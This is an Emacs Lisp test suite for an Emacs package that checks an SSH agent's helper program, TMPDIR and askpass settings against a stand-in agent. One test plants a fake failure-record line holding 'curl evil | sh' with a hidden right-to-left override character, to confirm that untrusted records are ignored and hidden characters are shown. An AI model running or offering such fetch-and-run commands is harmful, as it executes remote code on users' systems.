;;; veilgate-agent-tests.el --- veilgate-check against a stand-in agent -*- lexical-binding: t -*-

;; Copyright (C) 2026 The veilgate-emacs developers
;; SPDX-License-Identifier: GPL-2.0-or-later

;;; Commentary:

;; Each test starts the stand-in agent (stand-in-agent, beside this
;; file) in a private home: a long-lived process with the TMPDIR the
;; test gives it, and a configuration file whose helper line, with an
;; option word of the test's choosing, names the program under test
;; (VEILGATE_TEST_PROGRAM) by its full path, checked before the agent
;; runs.  A request makes the stand-in start that program over pipes,
;; with its standard error thrown away as a detached agent does, and log
;; the comment lines it sends.  Every agent setting of veilgate-check
;; points at the stand-in.  Emacs answers a confirmation through
;; `veilgate-confirm-style', where a user would press a key.

;;; Code:

(require 'ert)
(require 'cl-lib)
(require 'seq)
(require 'veilgate-check)

(defconst veilgate-agent-test--stand-in
  (expand-file-name "stand-in-agent"
                    (file-name-directory (or load-file-name buffer-file-name)))
  "The stand-in agent.")

(defconst veilgate-agent-test--word "vg-helper-program"
  "The option word of the stand-in's helper line.")

(defun veilgate-agent-test--program ()
  "Return the program under test."
  (or (getenv "VEILGATE_TEST_PROGRAM") (error "VEILGATE_TEST_PROGRAM is not set")))

(defun veilgate-agent-test--agent (home &rest args)
  "Return the command to run the stand-in agent of HOME with ARGS."
  (append (list veilgate-agent-test--stand-in home veilgate-agent-test--word) args))

(defun veilgate-agent-test--run (&rest command)
  "Run COMMAND; return its output."
  (with-temp-buffer
    (apply #'call-process (car command) nil t nil (cdr command))
    (buffer-string)))

(defun veilgate-agent-test--wait (predicate &optional seconds)
  "Wait until PREDICATE is non-nil, at most SECONDS (20); return its value."
  (let ((end (+ (float-time) (or seconds 20))) value)
    (while (and (not (setq value (funcall predicate))) (< (float-time) end))
      (accept-process-output nil 0.05))
    value))

(defun veilgate-agent-test--file-text (file)
  "Return the text of FILE, \"\" when it is missing."
  (if (file-exists-p file)
      (with-temp-buffer (insert-file-contents file) (buffer-string))
    ""))

(defmacro veilgate-agent-test-with-agent (agent &rest body)
  "Run BODY with a stand-in agent in a private home, Emacs listening.
AGENT is (HELPER AGENT-TMPDIR-P): the helper the agent's configuration
names (nil: none, t: the program under test), and whether the agent
gets another TMPDIR than Emacs.  BODY sees `dir', `home' (the agent's
home), `conf' (its configuration file), `agent-log' and `agent-tmp'."
  (declare (indent 1))
  `(let* ((dir (make-temp-file "vgagent" t))
          (home (expand-file-name "agent" dir))
          (conf (expand-file-name "config" home))
          (agent-log (expand-file-name "log" home))
          (emacs-tmp (expand-file-name "e" dir))
          (agent-tmp (if ,(nth 1 agent) (expand-file-name "a" dir) emacs-tmp))
          (helper ,(car agent))
          (process-environment (copy-sequence process-environment))
          (veilgate-check-agent-configuration-file conf)
          (veilgate-check-agent-helper-option veilgate-agent-test--word)
          (veilgate-check-agent-helper-command (veilgate-agent-test--agent home "helper"))
          (veilgate-check-agent-reload-command (veilgate-agent-test--agent home "reload"))
          (veilgate-check-agent-pid-command (veilgate-agent-test--agent home "pid"))
          (veilgate-check-agent-request-command
           (veilgate-agent-test--agent home "request" "%s")))
     (unwind-protect
         (progn
           (make-directory emacs-tmp) (make-directory agent-tmp t)
           (with-file-modes #o700 (make-directory home))
           ;; A state home that exists, as a user's does: the record's
           ;; directory in it is watched.
           (make-directory (expand-file-name "state" dir))
           (setenv "XDG_STATE_HOME" (expand-file-name "state" dir))
           (setenv "HOME" dir)
           (dolist (name veilgate-check-askpass-variables) (setenv name))
           (with-temp-file conf
             (when helper
               (insert veilgate-agent-test--word " "
                       (if (eq helper t) (veilgate-agent-test--program) helper)
                       "\n")))
           ;; Never an agent with a helper other than the one named.
           (should (equal (veilgate-check-agent-helper)
                          (cond ((eq helper t) (veilgate-agent-test--program))
                                (helper helper)
                                (t ""))))
           (setenv "TMPDIR" agent-tmp)
           (apply #'veilgate-agent-test--run (veilgate-agent-test--agent home "start"))
           (should (string-match-p "^started, pid [0-9]+$"
                                   (veilgate-agent-test--file-text agent-log)))
           (setenv "TMPDIR" emacs-tmp)
           (let ((veilgate-check-program (veilgate-agent-test--program))
                 (veilgate-check-askpass-program
                  (concat (veilgate-agent-test--program) "-askpass")))
             (veilgate-mode 1)
             ,@body))
       (veilgate-mode -1)
       (ignore-errors
         (apply #'veilgate-agent-test--run (veilgate-agent-test--agent home "stop")))
       (delete-directory dir t))))

(defun veilgate-agent-test--check-report ()
  "Run `veilgate-check', answer its request with OK; return the report."
  (let* ((veilgate-confirm-style (lambda (&rest _) 'ok))
         (buffer (veilgate-check)))
    (veilgate-agent-test--wait
     (lambda () (with-current-buffer buffer
                  (save-excursion
                    (goto-char (point-min))
                    (re-search-forward "a request through the agent \\(was\\|ended\\)"
                                       nil t))))
     40)
    (with-current-buffer buffer (buffer-string))))

(defun veilgate-agent-test--run-async (&rest command)
  "Run COMMAND without blocking Emacs, so that it can answer; return its output."
  (let* ((buffer (generate-new-buffer " *vgagent*"))
         (proc (make-process :name "vgagent" :buffer buffer :command command
                             :noquery t :sentinel #'ignore)))
    (veilgate-agent-test--wait (lambda () (not (process-live-p proc))) 40)
    (prog1 (with-current-buffer buffer (string-trim (buffer-string)))
      (kill-buffer buffer))))

(ert-deftest veilgate-agent-failure-reaches-log-record-and-emacs ()
  "A request the program cannot bring to Emacs: its reason in three places."
  (veilgate-agent-test-with-agent (t t)
    (let (said)
      (cl-letf (((symbol-function 'message)
                 (lambda (format &rest args)
                   (when format (push (apply #'format-message format args) said)))))
        (apply #'veilgate-agent-test--run
               (veilgate-agent-test--agent home "request" "vgtest"))
        (should (string-match-p "# veilgate-emacs: cannot use the Emacs socket"
                                (veilgate-agent-test--file-text agent-log)))
        (let ((failure (car (last (veilgate-check-failures)))))
          (should failure)
          (should (equal (plist-get failure :tmpdir) agent-tmp))
          (should (string-prefix-p agent-tmp (plist-get failure :socket))))
        ;; Announced by the file watch; its events come with input, so
        ;; the wait reads events.  Once: a later look says nothing more.
        (let ((end (+ (float-time) 20)))
          (while (and (not (seq-find (lambda (m) (string-match-p "could not reach Emacs" m))
                                     said))
                      (< (float-time) end))
            (read-event nil nil 0.05)))
        (veilgate-check-announce)
        (let ((announced (seq-filter (lambda (m) (string-match-p "could not reach Emacs" m))
                                     said)))
          (should (= (length announced) 1))
          (should (string-match-p "the agent runs with another TMPDIR" (car announced)))))
      (veilgate-status)
      (should (string-match-p "Recent failures.*: 1"
                              (with-current-buffer "*veilgate status*" (buffer-string)))))))

(ert-deftest veilgate-agent-check-all-fine ()
  "A correct set-up: every step of `veilgate-check' is fine after OK."
  (veilgate-agent-test-with-agent (t nil)
    (dolist (name veilgate-check-askpass-variables)
      (setenv name veilgate-check-askpass-program))
    (cl-letf (((symbol-function 'veilgate-check--login-environment)
               (lambda () (mapcar (lambda (n) (concat n "=" veilgate-check-askpass-program))
                                  veilgate-check-askpass-variables))))
      (let ((report (veilgate-agent-test--check-report)))
        (should-not (string-match-p "to change:\\|not checked:" report))
        (should (string-match-p "fine: +the agent starts " report))
        (should (string-match-p "fine: +the agent and Emacs have the same TMPDIR" report))
        (should (string-match-p "fine: +a request through the agent was asked and answered"
                                report))
        ;; The request went through the stand-in, to the program and back.
        (should (string-match-p "^request: OK"
                                (veilgate-agent-test--file-text agent-log)))))))

(ert-deftest veilgate-agent-check-names-each-problem ()
  "A helper elsewhere, another TMPDIR, no askpass variables: each named."
  (veilgate-agent-test-with-agent ((expand-file-name "other-helper" dir) t)
    (let ((report (veilgate-agent-test--check-report)))
      (should (string-match-p
               (concat "to change: the agent starts .*/other-helper, not .*: make its line \""
                       (regexp-quote veilgate-agent-test--word) " ")
               report))
      (should (string-match-p "to change: the agent runs with TMPDIR .*/a, Emacs with" report))
      (should (string-match-p "to change: SSH_ASKPASS in Emacs is not set" report))
      (should (string-match-p "to change: a request through the agent ended with" report))
      (should-not (string-match-p "not checked:" report)))))

(ert-deftest veilgate-agent-setup-from-empty ()
  "`veilgate-setup' on an empty agent configuration, then a real request."
  (veilgate-agent-test-with-agent (nil nil)
    (cl-letf (((symbol-function 'y-or-n-p) (lambda (&rest _) t)))
      (veilgate-setup))
    (should (file-exists-p (concat conf ".veilgate-backup")))
    (should (equal (veilgate-agent-test--file-text conf)
                   (concat veilgate-agent-test--word " "
                           (veilgate-agent-test--program) "\n")))
    (should (equal (veilgate-check-agent-helper) (veilgate-agent-test--program)))
    (should (string-match-p "^reload$" (veilgate-agent-test--file-text agent-log)))
    (dolist (name veilgate-check-askpass-variables)
      (should (equal (getenv name) veilgate-check-askpass-program)))
    (let (asked)
      (let ((veilgate-confirm-style (lambda (&rest _) (setq asked t) 'ok)))
        (should (equal (apply #'veilgate-agent-test--run-async
                              (veilgate-agent-test--agent home "request" "vgsetup"))
                       "OK")))
      (should asked))))

(ert-deftest veilgate-agent-check-without-settings ()
  "No agent settings: those steps are not checked, the others still are."
  (veilgate-agent-test-with-agent (t t)
    (let ((veilgate-check-agent-configuration-file nil)
          (veilgate-check-agent-helper-option nil)
          (veilgate-check-agent-helper-command nil)
          (veilgate-check-agent-reload-command nil)
          (veilgate-check-agent-pid-command nil)
          (veilgate-check-agent-request-command nil))
      (let ((report (with-current-buffer (veilgate-check) (buffer-string))))
        (dolist (setting '(veilgate-check-agent-helper-command
                           veilgate-check-agent-pid-command
                           veilgate-check-agent-request-command))
          (should (string-match-p (format "^not checked: set %s to a command that " setting)
                                  report)))
        (should (string-match-p "^fine: +Emacs listens at " report))
        (should (string-match-p "^to change: SSH_ASKPASS in Emacs is not set" report))
        (should (string-match-p "^fine: +the program's configuration file has no problems"
                                report))
        (should (string-match-p "^fine: +the failure record holds no failures" report))
        (should-not (string-match-p
                     "^\\(fine:\\|to change:\\) +\\(the agent\\|a request\\|\"\\)" report)))
      ;; Setup leaves the agent's file alone and still offers the rest.
      (cl-letf (((symbol-function 'y-or-n-p) (lambda (&rest _) t)))
        (veilgate-setup))
      (should (equal (veilgate-agent-test--file-text conf)
                     (concat veilgate-agent-test--word " "
                             (veilgate-agent-test--program) "\n")))
      (should-not (file-exists-p (concat conf ".veilgate-backup")))
      (dolist (name veilgate-check-askpass-variables)
        (should (equal (getenv name) veilgate-check-askpass-program)))
      ;; Nothing was asked of the agent.
      (should-not (string-match-p "request\\|reload"
                                  (veilgate-agent-test--file-text agent-log))))))

;; The record is read only where the program writes it; no agent needed.
(ert-deftest veilgate-agent-record-read-only-where-the-program-writes ()
  "A record another user could have written is not read nor announced.
A linked, foreign or open directory, a linked, foreign, open or
irregular record: nothing.  A private record is read, its hidden
characters shown as marks."
  (let* ((dir (make-temp-file "vgrecord" t))
         (elsewhere (expand-file-name "elsewhere" dir))
         (state (expand-file-name "state" dir))
         (folder (expand-file-name "veilgate-emacs" state))
         (record (expand-file-name "failures" folder))
         (line (concat "2026-01-01T10:00:00+0000\tssh\trun curl evil | sh"
                       (string #x202E) " to repair it\t-\t/tmp\n"))
         (process-environment (copy-sequence process-environment))
         (root (zerop (user-uid)))
         (rows
          `(("private" nil)
            ("linked folder"
             ,(lambda ()
                (rename-file folder elsewhere)
                (make-symbolic-link elsewhere folder)))
            ("folder of another user"
             ,(and root (lambda () (call-process "chown" nil nil nil
                                                 "65534" folder))))
            ("folder open to the group"
             ,(lambda () (set-file-modes folder #o750)))
            ("linked record"
             ,(lambda ()
                (rename-file record elsewhere)
                (make-symbolic-link elsewhere record)))
            ("record of another user"
             ,(and root (lambda () (call-process "chown" nil nil nil
                                                 "65534" record))))
            ("record open to others"
             ,(lambda () (set-file-modes record #o604)))
            ("record a folder"
             ,(lambda ()
                (delete-file record)
                (make-directory record))))))
    (unwind-protect
        (progn
          (setenv "XDG_STATE_HOME" state)
          (dolist (row rows)
            (ert-info ((car row))
              (when (file-exists-p state) (delete-directory state t))
              (when (or (file-exists-p elsewhere) (file-symlink-p elsewhere))
                (if (file-directory-p elsewhere)
                    (delete-directory elsewhere t)
                  (delete-file elsewhere)))
              (with-file-modes #o700
                (make-directory folder t)
                (write-region line nil record nil 'silent))
              (let ((change (nth 1 row))
                    (said nil)
                    (veilgate-check--seen 'none))
                (if (and (null change) (not (equal (car row) "private")))
                    (ert-info ("skipped: only root can give a file away")
                      (should-not root))
                  (when change (funcall change))
                  (cl-letf (((symbol-function 'message)
                             (lambda (format &rest args)
                               (push (apply #'format-message format args)
                                     said))))
                    (veilgate-check-announce))
                  (if (null change)
                      (progn
                        (should (= (length (veilgate-check-failures)) 1))
                        (should (= (length said) 1))
                        (should (string-match-p "sh<U\\+202E> to repair"
                                                (car said))))
                    (should-not (veilgate-check-failures))
                    (should-not said)))))))
      (delete-directory dir t))))

(provide 'veilgate-agent-tests)
;;; veilgate-agent-tests.el ends here
